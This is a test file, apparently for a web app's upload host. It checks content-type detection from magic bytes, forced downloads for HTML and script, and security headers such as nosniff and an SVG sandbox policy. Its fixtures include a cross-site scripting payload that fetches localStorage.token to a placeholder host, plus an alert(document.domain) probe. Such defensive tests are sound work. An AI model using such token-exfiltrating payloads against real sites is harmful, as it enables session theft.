import { describe, expect, it } from 'vitest'
import { servedAs, uploadHeaders } from './files'

const bytes = (...b: (number | string)[]) => Buffer.concat(b.map((x) => (typeof x === 'string' ? Buffer.from(x, 'utf8') : Buffer.from([x]))))

describe('how the content host serves an upload', () => {
  it.each([
    ['a PNG', bytes(0x89, 'PNG', 0x0d, 0x0a, 0x1a, 0x0a, 0), 'image/png'],
    ['a JPEG', bytes(0xff, 0xd8, 0xff, 0xe1), 'image/jpeg'],
    ['a GIF', bytes('GIF89a'), 'image/gif'],
    ['a WebP', bytes('RIFF', 0, 0, 0, 0, 'WEBPVP8 '), 'image/webp'],
    ['a PDF', bytes('%PDF-1.4\n'), 'application/pdf'],
    ['a WebM clip', bytes(0x1a, 0x45, 0xdf, 0xa3, 0x9f), 'video/webm'],
    ['an MP4 clip', bytes(0, 0, 0, 0x20, 'ftypisom'), 'video/mp4'],
    ['a voice note', bytes(0, 0, 0, 0x20, 'ftypM4A '), 'audio/mp4'],
    ['an MP3', bytes('ID3', 4, 0), 'audio/mpeg'],
    ['an SVG', bytes('<svg xmlns="http://www.w3.org/2000/svg" width="8"></svg>'), 'image/svg+xml'],
    ['an SVG after a declaration, a comment and a doctype', bytes('\uFEFF<?xml version="1.0"?>\n<!-- made -->\n<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "x">\n<svg>'), 'image/svg+xml'],
  ])('%s as %s', (_n, data, type) => {
    expect(servedAs(data)).toEqual({ type, download: false })
  })

  it.each([
    ['HTML', bytes('<!doctype html><script>fetch("//x/"+localStorage.token)</script>')],
    ['HTML that starts with an svg element', bytes('<html><svg></svg></html>')],
    ['an XHTML document', bytes('<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><script/></html>')],
    ['script', bytes('alert(document.domain)')],
    ['plain text', bytes('hello')],
    ['a ZIP', bytes('PK', 3, 4)],
    ['nothing', bytes()],
  ])('%s as a download', (_n, data) => {
    expect(servedAs(data)).toEqual({ type: 'application/octet-stream', download: true })
  })

  it('never lets the browser sniff, names a download, and runs nothing in an SVG opened by itself', () => {
    expect(uploadHeaders(bytes('<p>hi</p>'), '发票.pdf')).toEqual({
      'content-type': 'application/octet-stream',
      'x-content-type-options': 'nosniff',
      'cache-control': 'no-store',
      'content-disposition': "attachment; filename*=UTF-8''%E5%8F%91%E7%A5%A8.pdf",
    })
    expect(uploadHeaders(bytes('%PDF-1.4'), 'a.pdf')).not.toHaveProperty('content-disposition')
    expect(uploadHeaders(bytes('<svg></svg>'), 'a.svg')['content-security-policy']).toMatch(/\bsandbox\b/)
  })
})
